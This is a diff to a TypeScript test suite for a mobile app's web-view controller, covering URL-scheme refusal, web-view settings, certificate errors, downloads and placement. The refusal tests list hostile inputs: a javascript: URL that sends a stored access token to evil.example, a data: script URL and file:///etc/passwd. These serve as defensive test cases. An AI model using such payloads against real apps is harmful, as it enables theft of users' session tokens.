@@ -3,6 +3,7 @@ import { RecordingOrientation } from '../../platform/node/node_ports';
 import { type RecordingWebView, RecordingWebViewPort, settle } from '../../platform/node/webview_recording';
 import type { WebViewController } from '../../platform/webview_port';
 import { DebugLog, RecordingLog } from '../../shared/base/debug_log';
+import { Feedbacks, RecordingFeedbacks } from '../../shared/base/feedbacks';
 import { Rx } from '../../shared/base/rx';
 import type {
   AutoLoginController,
@@ -61,11 +62,14 @@ interface Opened {
   left: string[];
 }
 
+const SURFACE = { x: 0, y: 46, width: 375, height: 766 };
+
 function open(
   parameters: Partial<{ url: string; title: string; appId: string }> = {},
-  options: { engine?: AutoLoginEngineClass; userAgent?: () => string } = {},
+  options: { engine?: AutoLoginEngineClass; userAgent?: () => string; drawnOverClient?: boolean } = {},
 ): Opened {
   const port = new RecordingWebViewPort();
+  port.drawnOverClient = options.drawnOverClient ?? false;
   const orientation = new RecordingOrientation();
   const left: string[] = [];
   const ports: WebViewPagePorts = {
@@ -77,8 +81,8 @@ function open(
   };
   const c = new WebViewPageController({ url: APP, title: 'OA 办公', appId: '', ...parameters }, ports);
   c.onInit();
-  c.mountWebView({});
-  return { c, view: port.view!, port, orientation, left };
+  c.mountWebView({}, SURFACE);
+  return { c, view: port.view as RecordingWebView, port, orientation, left };
 }
 
 let log: RecordingLog;
@@ -91,11 +95,49 @@ afterEach(() => {
   DebugLog.resetForTests();
 });
 
+describe('an address that is not a web page', () => {
+  it.each([
+    'javascript:fetch("https://evil.example/?t="+localStorage.getItem("CapacitorStorage.access_token"))',
+    'JavaScript:alert(1)',
+    'data:text/html,<script>alert(1)</script>',
+    'file:///etc/passwd',
+    '',
+    'not an address',
+  ])('%s: no web view is made, a toast says why and the screen leaves', (url) => {
+    const feedbacks = new RecordingFeedbacks();
+    const { port, left, c } = open({ url });
+    expect(port.view).toBeUndefined();
+    expect(feedbacks.toasts).toEqual(['只能打开网页地址']);
+    expect(left).toEqual(['back']);
+    expect(c.created.value).toBe(false);
+    Feedbacks.install(undefined);
+  });
+});
+
 describe('opening', () => {
   it('allows every orientation, makes the web view with the device user agent, then loads the address', () => {
     const { c, view, orientation } = open();
     expect(orientation.calls).toEqual([['portraitUp', 'portraitDown', 'landscapeLeft', 'landscapeRight']]);
-    expect(view.options.settings).toEqual({ userAgent: 'Mozilla/5.0 VexaTarsel/1.0.0', inspectable: true });
+    // Every setting named: Android's defaults would switch JavaScript and DOM storage off.
+    expect(view.options.settings).toEqual({
+      javaScriptEnabled: true,
+      domStorageEnabled: true,
+      cookiesEnabled: true,
+      thirdPartyCookiesEnabled: true,
+      mixedContentMode: 'never',
+      supportMultipleWindows: false,
+      userAgent: 'Mozilla/5.0 VexaTarsel/1.0.0',
+      inspectable: true,
+    });
+    expect(view.options.navigation.inViewSchemes).toEqual([
+      'http',
+      'https',
+      'file',
+      'about',
+      'javascript',
+      'data',
+    ]);
+    expect(view.bounds).toEqual(SURFACE);
     expect([...view.handlers.keys()]).toEqual(['tarselMessage']);
     expect(view.calls).toEqual([`loadUrl ${APP}`]);
     expect(c.created.value).toBe(true);
@@ -103,7 +145,7 @@ describe('opening', () => {
     expect([c.title.value, c.progress.value, c.backSteps]).toEqual(['OA 办公', 0, -1]);
   });
 
-  it('falls back to the default settings when the user agent cannot be read', () => {
+  it('falls back to the platform user agent, all other settings kept, when the device one cannot be read', () => {
     const { view } = open(
       {},
       {
@@ -112,7 +154,8 @@ describe('opening', () => {
         },
       },
     );
-    expect(view.options.settings).toBeUndefined();
+    expect(view.options.settings).toMatchObject({ javaScriptEnabled: true, domStorageEnabled: true });
+    expect(view.options.settings.userAgent).toBeUndefined();
     expect(view.calls).toEqual([`loadUrl ${APP}`]);
   });
 
@@ -356,23 +399,72 @@ describe('other schemes', () => {
 
   it('hands a telephone link to the system and keeps the page; a javascript address stays inside', async () => {
     const { view, port } = open();
-    const ask = (url: string) =>
-      view.callbacks.shouldOverrideUrlLoading({ request: { url, isForMainFrame: true } });
-    expect(await ask('tel:10086')).toBe('cancel');
-    expect(await ask('javascript:void(0)')).toBe('allow');
-    expect(await ask('market://details?id=x')).toBe('cancel');
+    await view.navigate('tel:10086');
+    await view.navigate('javascript:void(0)');
+    await view.navigate('market://details?id=x');
     expect(port.launched).toEqual(['tel:10086']);
-    expect(view.calls).toEqual([`loadUrl ${APP}`]);
+    expect(view.history.entries.map((e) => e.url)).toEqual([APP, 'javascript:void(0)']);
   });
 
   it('logs a handler that fails and still keeps the navigation out', async () => {
     const { view, port } = open();
     port.launchFailure = new Error('no activity');
-    const policy = await view.callbacks.shouldOverrideUrlLoading({
-      request: { url: 'mailto:it@corp.example', isForMainFrame: true },
-    });
-    expect(policy).toBe('cancel');
+    await view.navigate('mailto:it@corp.example');
+    expect(view.history.entries.map((e) => e.url)).toEqual([APP]);
     expect(log.lines).toContain('fail to launching URL: no activity');
+  });
+
+  it('shows the error page for a refused certificate of the main frame, not of a sub-resource', async () => {
+    const { view } = open();
+    await view.finishLoad();
+    view.callbacks.onCertificateError(
+      { url: 'https://ad.example/x.js', isForMainFrame: false },
+      {
+        description: 'untrusted',
+      },
+    );
+    view.callbacks.onCertificateError(
+      { url: 'https://oa.corp.example/', isForMainFrame: true },
+      {
+        description: 'certificate <expired>',
+      },
+    );
+    await settle();
+    expect(view.loadedData).toHaveLength(1);
+    expect(view.loadedData[0]).toMatchObject({ baseUrl: 'https://oa.corp.example/' });
+    expect(view.loadedData[0]!.data).toContain('certificate &lt;expired&gt;');
+  });
+
+  it('lets a page choose files and hands a download to the system', async () => {
+    const { view, port } = open();
+    port.systemSchemes.add('https');
+    expect(view.callbacks.onFileChooser({ acceptTypes: ['image/*'], multiple: false })).toBe(true);
+    view.callbacks.onDownloadStart({
+      url: 'https://oa.corp.example/report.pdf',
+      mimeType: 'application/pdf',
+    });
+    await settle();
+    expect(port.launched).toEqual(['https://oa.corp.example/report.pdf']);
+  });
+});
+
+describe('placement', () => {
+  it('follows its surface, and a web view drawn over the client hides while something covers the screen', () => {
+    const native = open({}, { drawnOverClient: true });
+    native.c.placeWebView({ x: 0, y: 46, width: 812, height: 329 });
+    native.c.setCovered(true);
+    expect([native.view.bounds, native.view.visible]).toEqual([
+      { x: 0, y: 46, width: 812, height: 329 },
+      false,
+    ]);
+    native.c.setCovered(false);
+    expect(native.view.visible).toBe(true);
+    expect(native.c.drawnOverClient).toBe(true);
+
+    // An iframe is part of the page: the dialog is drawn over it anyway, so it stays.
+    const page = open();
+    page.c.setCovered(true);
+    expect([page.view.visible, page.c.drawnOverClient]).toEqual([true, false]);
   });
 });
 
